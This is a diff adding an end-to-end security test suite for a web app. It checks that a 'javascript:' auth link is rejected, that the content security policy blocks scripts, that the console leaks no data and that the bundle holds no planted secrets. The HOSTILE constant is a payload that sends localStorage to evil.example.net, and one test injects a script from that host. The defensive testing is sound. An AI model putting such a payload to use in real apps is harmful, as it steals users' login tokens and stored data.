@@ -1,0 +1,156 @@
+import { readdirSync, readFileSync } from 'node:fs';
+import { join } from 'node:path';
+import type { Page } from 'playwright-core';
+import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { type AppSession, REAL_DIST_DIR, startApp } from './harness';
+import { dbOf } from './server/seed/db';
+import { CUSTOMER_PHONE, LOGIN_CODE } from './server/seed/users';
+
+/** A script address that would send the stored login token to another origin if it ran in the app. */
+const HOSTILE =
+  'javascript:fetch("https://evil.example.net/steal?t="+encodeURIComponent(JSON.stringify(localStorage)))';
+
+const top = (page: Page, route: string) => page.getByTestId(`navigator.page.${route}`).last();
+
+async function signIn(app: AppSession): Promise<void> {
+  const { page } = app;
+  await app.open();
+  await page.getByText('我同意《隐私政策》').click();
+  await page.getByTestId('main.tab_bar').waitFor();
+  await page.getByTestId('main.tab.mine').click();
+  await page.getByTestId('login.page').waitFor();
+  await page.getByTestId('login.phone').fill(CUSTOMER_PHONE);
+  await page.getByTestId('login.send_code').click();
+  await page.getByText('验证码已发送').waitFor();
+  await page.getByTestId('login.code').fill(LOGIN_CODE);
+  await page.getByTestId('login.agree').click();
+  await page.getByTestId('login.submit').click();
+  await page.getByTestId('login.page').waitFor({ state: 'detached' });
+  await page.getByTestId('main.tab.mine').click();
+  await page.getByTestId('mine.row.real_name').waitFor();
+}
+
+describe('the production build with the real platform services', () => {
+  let app: AppSession;
+  let printed: string[];
+  let outside: string[];
+  beforeEach(async () => {
+    app = await startApp(REAL_DIST_DIR);
+    printed = [];
+    outside = [];
+    app.page.on('console', (m) => printed.push(m.text()));
+    app.context.on('request', (r) => {
+      if (!r.url().startsWith(app.server.origin)) outside.push(r.url());
+    });
+  });
+  afterEach(async () => {
+    await app.close();
+  });
+
+  it('refuses a "javascript:" address answered by /app/user/getAuthUrl: "链接无效", nothing loaded', async () => {
+    const { page, server } = app;
+    const user = dbOf(server).users.find((u) => u.userAccount === CUSTOMER_PHONE);
+    if (!user) throw new Error('no seeded customer');
+    user.realName = false;
+    await signIn(app);
+    server.failPath('/app/user/getAuthUrl', { body: JSON.stringify({ code: 0, message: '操作成功', data: HOSTILE }) });
+
+    await page.getByTestId('mine.row.real_name').click();
+    const form = top(page, 'QVUserAuthenticationRoute');
+    await form.getByTestId('real_name.name').fill('张敏');
+    await form.getByTestId('real_name.id_card').fill('110101199003071234');
+    await form.getByTestId('real_name.submit').click();
+    await page.getByText('链接无效').waitFor();
+
+    expect(server.lastRequest('/app/user/getAuthUrl')).toBeDefined();
+    expect(await page.getByTestId('navigator.page.QVUserAuthenticationWebRoute').count()).toBe(0);
+    expect(await page.locator('iframe').count()).toBe(0);
+    // Whatever might still run has had its chance.
+    await page.waitForTimeout(300);
+    expect(outside).toEqual([]);
+    expect(await form.getByTestId('real_name.name').inputValue()).toBe('张敏');
+  });
+
+  it('the real map that cannot load shows "地图加载失败" with "重试" instead of a blank area', async () => {
+    const { page } = app;
+    await app.open();
+    await page.getByText('我同意《隐私政策》').click();
+    await page.getByTestId('main.tab_bar').waitFor();
+    await page.evaluate(() => {
+      location.hash = '#/qvMapPage';
+    });
+    const failed = page.getByTestId('map.failed');
+    await failed.waitFor();
+    expect(await failed.textContent()).toContain('地图加载失败');
+    // The vendor's script was asked for (and refused by the test's network): it was never loaded.
+    expect(outside.some((u) => u.startsWith('https://webapi.amap.com/'))).toBe(true);
+    const tries = outside.length;
+    await page.getByRole('button', { name: '重试' }).click();
+    await expect.poll(() => outside.length).toBeGreaterThan(tries);
+    await failed.waitFor();
+    const dir = process.env.QV_SCREENSHOT_DIR;
+    if (dir) await page.screenshot({ path: join(dir, 'map_failed.png') });
+  });
+
+  it('prints no answer dump and no personal data', async () => {
+    await signIn(app);
+    expect(printed.some((line) => line.includes('返回结果json-'))).toBe(false);
+    expect(printed.filter((line) => line.includes(CUSTOMER_PHONE))).toEqual([]);
+  });
+
+  it('runs no script from another host, nor one written into the page', async () => {
+    const { page } = app;
+    await app.open();
+    await page.getByText('我同意《隐私政策》').waitFor();
+    const blocked = await page.evaluate(
+      () =>
+        new Promise<string[]>((done) => {
+          const seen: string[] = [];
+          document.addEventListener('securitypolicyviolation', (e) => {
+            seen.push(`${e.effectiveDirective} ${e.blockedURI}`);
+            if (seen.length === 2) done(seen);
+          });
+          const outsider = document.createElement('script');
+          outsider.src = 'https://evil.example.net/x.js';
+          document.head.appendChild(outsider);
+          const inline = document.createElement('script');
+          inline.textContent = 'window.__qvInlineRan = true';
+          document.head.appendChild(inline);
+          setTimeout(() => done(seen), 2000);
+        }),
+    );
+    expect(blocked.sort()).toEqual(['script-src-elem https://evil.example.net/x.js', 'script-src-elem inline']);
+    expect(await page.evaluate(() => (window as { __qvInlineRan?: boolean }).__qvInlineRan ?? false)).toBe(false);
+  });
+
+  it('bundles no setting it does not name, and no developer video-call credentials', () => {
+    const planted = JSON.parse(process.env.QV_E2E_PLANTED ?? '{}') as Record<string, string>;
+    expect(Object.keys(planted)).toEqual(['VITE_QV_PLANTED_SETTING', 'VITE_UI_TRTC_USER_USER_SIG']);
+    const files = readdirSync(join(REAL_DIST_DIR, 'assets')).filter((f) => f.endsWith('.js'));
+    expect(files.length).toBeGreaterThan(0);
+    const bundle = files.map((f) => readFileSync(join(REAL_DIST_DIR, 'assets', f), 'utf8')).join('\n');
+    for (const [name, value] of Object.entries(planted)) {
+      expect(bundle.includes(value), name).toBe(false);
+      expect(bundle.includes(name), name).toBe(false);
+    }
+    // The named settings are there: the build read its settings at all.
+    expect(bundle).toContain('qvtst');
+  });
+});
+
+describe('the test build, beside it', () => {
+  it('keeps the diagnostic lines: the request path and the answer', async () => {
+    const app = await startApp();
+    const printed: string[] = [];
+    app.page.on('console', (m) => printed.push(m.text()));
+    try {
+      await app.seedKv({ appprivacy: '1' });
+      await app.open();
+      await app.page.getByTestId('main.tab_bar').waitFor();
+      await expect.poll(() => printed.some((l) => l.startsWith('接口 - /app/index/ping'))).toBe(true);
+      expect(printed.some((l) => l.startsWith('返回结果json- '))).toBe(true);
+    } finally {
+      await app.close();
+    }
+  });
+});
